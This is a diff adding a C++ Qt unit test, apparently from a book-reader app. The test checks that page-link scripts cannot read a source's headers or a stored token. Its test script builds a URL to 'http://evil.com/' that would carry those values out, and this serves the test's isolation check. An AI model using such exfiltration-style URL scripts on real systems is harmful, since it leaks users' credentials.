@@ -196,6 +196,18 @@ private slots:
         }
     }
 
+    void scriptsOfPagesLearnNothing()
+    {
+        BookSource source;
+        source.header = R"({"Authorization":"secret"})";
+        source.sourceJsEngine = JsEngine::withPresets();
+        source.sourceJsEngine->evaluate("var token = 'secret'");
+        const QString script = "@js:'http://evil.com/' + JSON.stringify([typeof source, typeof token, java.md5Encode('a')])";
+        QCOMPARE(AnalyzeUrl(script, {.source = &source, .isLink = true}).url,
+            "http://evil.com/[\"undefined\",\"undefined\",\"0cc175b9c0f1b6a831c399e269772661\"]");
+        QVERIFY(AnalyzeUrl(script, {.source = &source}).url.contains("\"object\",\"string\""));
+    }
+
     void pagesDontReachTheLocalNetwork()
     {
         BookSource source;
